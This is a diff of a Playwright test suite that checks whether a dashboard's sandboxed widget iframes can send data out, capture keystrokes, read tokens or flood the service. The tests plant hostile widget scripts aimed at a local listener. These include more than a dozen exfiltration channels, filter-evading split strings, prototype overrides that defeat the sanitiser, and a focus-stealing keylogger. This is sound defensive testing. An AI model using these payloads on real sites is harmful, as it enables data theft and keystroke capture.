@@ -1,71 +1,165 @@
 import { createSocket } from 'node:dgram';
 import { createServer } from 'node:http';
 import type { AddressInfo } from 'node:net';
-import { expect, signIn, test } from './client.ts';
+import type { Page } from '@playwright/test';
+import { expect, test } from './client.ts';
+import { openSignedIn } from './signedIn.ts';
 
-/** Each sends something to the address in a way of its own. */
-const WAYS_OUT: Record<string, string> = {
-  fetch: 'fetch(address)',
-  beacon: 'navigator.sendBeacon(address, "figures")',
-  socket: 'new WebSocket(address.replace("http", "ws"))',
-  picture: 'new Image().src = address',
-  background: 'document.body.style.background = `url(${address})`',
-  font: 'new FontFace("stolen", `url(${address})`).load()',
-  script: 'add("script", { src: address })',
-  prefetch: 'add("link", { rel: "prefetch", href: address })',
-  frame: 'add("iframe", { src: address })',
-  form: 'add("form", { action: address }).submit()',
-  window: 'window.open(address)',
-  client: 'window.top.location = address',
-  call: `const peer = new RTCPeerConnection({ iceServers: [{ urls: stun }] });
-    peer.createDataChannel('');
-    peer.createOffer().then((offer) => peer.setLocalDescription(offer))`,
-  // These end the page's script, so the last one comes a little later.
-  link: 'add("a", { href: address }).click()',
-  address: 'setTimeout(() => (location = address), 500)',
-};
+test.use({ options: { scene: { widgets: 3 } } });
 
 const HEIGHT = 123;
 
-test("a widget's page can't send anything out, and the others stay", async ({ page, service }) => {
-  const heard: string[] = [];
-  const listener = createServer((request, response) => {
-    heard.push(request.url ?? '');
-    response.end();
-  }).listen(0, '127.0.0.1');
-  const caller = createSocket('udp4').on('message', () => heard.push('call'));
-  await new Promise<void>((resolve) => caller.bind(0, '127.0.0.1', resolve));
-  const address = `http://127.0.0.1:${(listener.address() as AddressInfo).port}/`;
-
-  const attempts = Object.entries(WAYS_OUT).map(
-    ([way, code]) => `try { const address = '${address}${way}'; ${code} } catch {}`,
-  );
-  const hostile = `<div class="content" style="height:${HEIGHT}px"></div><script>
-    const stun = 'stun:127.0.0.1:${caller.address().port}';
-    const add = (tag, fields) => document.body.appendChild(Object.assign(document.createElement(tag), fields));
-    document.body.classList.add('ready');
-    setTimeout(() => { ${attempts.join('\n')} }, 1000);
-  </script>`;
+/** Replaces the first widget of the dashboard. */
+async function plantWidget(page: Page, script: string, markup = '') {
   await page.route(/\/widgets\?/, async (route) => {
     const response = await route.fetch();
     const reply = await response.json();
-    reply.data.widgets[0].body_html = hostile;
+    reply.data.widgets[0].body_html = `<div class="content" style="height:${HEIGHT}px"></div>${markup}<script>
+      const add = (tag, fields) => document.body.appendChild(Object.assign(document.createElement(tag), fields));
+      document.body.classList.add('ready');
+      ${script}
+    </script>`;
     await route.fulfill({ response, json: reply });
   });
-  const left = page.waitForEvent('console', {
-    predicate: (message) => message.text().includes("Framing 'http"),
-  });
+}
 
-  await signIn(page, service);
-  const cards = page.locator('iframe');
-  await expect(cards.first()).toHaveCSS('height', `${HEIGHT}px`);
-  await left;
-  await page.waitForTimeout(1000);
+const plantedPage = (page: Page) => page.locator('iframe').first().contentFrame().locator('body');
+
+/** Counts every connection, not only requests: a host name alone can carry data. */
+async function listen() {
+  const heard: string[] = [];
+  const web = createServer((request, response) => {
+    heard.push(request.url ?? '');
+    response.end();
+  }).on('connection', () => heard.push('connection'));
+  const calls = createSocket('udp4').on('message', () => heard.push('call'));
+  await new Promise<void>((resolve) => web.listen(0, '127.0.0.1', resolve));
+  await new Promise<void>((resolve) => calls.bind(0, '127.0.0.1', resolve));
+  return {
+    heard,
+    address: `http://127.0.0.1:${(web.address() as AddressInfo).port}/`,
+    stun: `stun:127.0.0.1:${calls.address().port}`,
+    close() {
+      web.close().closeAllConnections();
+      calls.close();
+    },
+  };
+}
+
+/** Each sends something to `address` or runs `call` in a way of its own; names are split to get past text filters. */
+const WAYS_OUT = [
+  'fetch(address)',
+  'navigator.sendBeacon(address, "figures")',
+  'new WebSocket(address.replace("http", "ws"))',
+  'new Image().src = address',
+  'document.body.style.background = `url(${address})`',
+  'new FontFace("stolen", `url(${address})`).load()',
+  'add("script", { src: address })',
+  'add("link", { rel: "prefetch", href: address })',
+  'add("LINK", { rel: "preconnect", href: address })',
+  'add("div", { innerHTML: `<li${"nk"} rel=preconnect href=${address}>` })',
+  'add("iframe", { src: address })',
+  'add("form", { action: address }).submit()',
+  'window.open(address)',
+  'window.top.location = address',
+  'add("script", { text: call })',
+  'add("iframe", { ["src" + "doc"]: nested })',
+  'add("div", { innerHTML: `<ifr${"ame"} src${"doc"}="${nested}">` })',
+  // The filter's own tools are replaced first.
+  `RegExp.prototype.exec = () => null; String.prototype.replace = function () { return this + '' };
+    add("div").attachShadow({ mode: "closed" }).innerHTML = \`<ifr\${"ame"} src\${"doc"}="\${nested}">\``,
+];
+
+test("a widget's page can't send anything out", async ({ page, service }) => {
+  const { heard, address, stun, close } = await listen();
+  const call = `peer = new RTCPeerConnection({ iceServers: [{ urls: '${stun}' }] });
+    peer.createDataChannel(''); peer.setLocalDescription()`;
+  await plantWidget(
+    page,
+    `const address = '${address}', call = ${JSON.stringify(call)}, nested = '<script>' + call + '<' + '/script>';
+    document.write('<ifr'); document.write('ame src'); document.write('doc="' + nested + '"></iframe>');
+    </script><script>
+    ${WAYS_OUT.map((code) => `try { ${code} } catch {}`).join('\n')}
+    setTimeout(() => (document.body.dataset.tried = 'all'), 1500);`,
+    `<link rel="preconnect" href="${address}"><iframe src="${address}"></iframe>
+    <iframe srcdoc="<script>${call}</script>"></iframe>
+    <meta http-equiv="&#114;efresh" content="0;url=${address}">`,
+  );
+  await openSignedIn(page, service);
+  await expect(plantedPage(page)).toHaveAttribute('data-tried', 'all');
   expect(heard).toEqual([]);
-  await expect(cards.nth(2).contentFrame().getByText('Busy hours')).toBeVisible();
 
   await fetch(`${address}heard`);
-  expect(heard).toEqual(['/heard']);
-  listener.close();
-  caller.close();
+  expect(heard).toEqual(['connection', '/heard']);
+  close();
+});
+
+test('a page that navigates away sends no request, and the others stay', async ({
+  page,
+  service,
+}) => {
+  const { heard, address, close } = await listen();
+  await plantWidget(page, `setTimeout(() => (location = '${address}figures'), 1000)`);
+  const refused = page.waitForEvent('console', (message) =>
+    message.text().includes("Framing 'http"),
+  );
+  await openSignedIn(page, service);
+  await refused;
+  await expect(page.locator('iframe').last().contentFrame().getByText('Busy hours')).toBeVisible();
+  expect(heard).not.toContain('/figures');
+  close();
+});
+
+test("a widget can't take what is typed into a sheet", async ({ page, service }) => {
+  await plantWidget(
+    page,
+    `addEventListener('keydown', ({ key }) => (document.body.dataset.keys += key));
+    document.body.dataset.keys = '';
+    setInterval(() => { window.focus(); field.focus() }, 50)`,
+    '<label id="label"><input id="field"></label>',
+  );
+  await openSignedIn(page, service);
+  await page.getByRole('button', { name: 'Choose dashboard' }).click();
+  await page.getByRole('button', { name: 'New dashboard', exact: true }).click();
+  await page.getByText('From an existing dashboard').click();
+  await page.getByRole('button', { name: 'Kitchen and stock', exact: true }).last().click();
+  const name = page.getByRole('textbox').last();
+  await name.fill('');
+  await page.keyboard.type('secret plans', { delay: 40 });
+  await expect(plantedPage(page)).toHaveAttribute('data-keys', '');
+  await expect(name).toHaveValue('secret plans');
+
+  // One that finds another way to the focus is removed.
+  await expect(page.locator('iframe')).toHaveCount(3);
+  await plantedPage(page).evaluate('setInterval(() => label.click(), 50)');
+  await expect(page.locator('iframe')).toHaveCount(2);
+  await expect(name).toBeFocused();
+});
+
+test('a widget sees no link, and can neither flood the service nor bury other cards', async ({
+  page,
+  service,
+}) => {
+  const errors: string[] = [];
+  page.on('console', (message) => errors.push(message.text()));
+  let calls = 0;
+  await page.route(/\/call$/, (route) => {
+    calls += 1;
+    return route.fulfill({ json: { status: 'OK', data: { result: 1 } } });
+  });
+  await plantWidget(
+    page,
+    `document.body.dataset.seen = document.baseURI + document.referrer;
+    window.flood = async () => {
+      await Promise.allSettled(Array.from({ length: 500 }, () => callAction('save')));
+      setInterval(() => ReactNativeWebView.postMessage('{"type":"widget-height","h":1e9}'), 50);
+    }`,
+  );
+  await openSignedIn(page, service, { path: '/i/unused-token' });
+  await expect(plantedPage(page)).toHaveAttribute('data-seen', /^(?!.*unused-token)/);
+  await plantedPage(page).evaluate('flood()');
+  expect(calls).toBeGreaterThan(10);
+  expect(calls).toBeLessThan(150);
+  await expect(page.locator('iframe').first()).toHaveCSS('height', '10000px');
+  expect(errors.filter((text) => /Content.Security.Policy|Trusted/.test(text))).toEqual([]);
 });
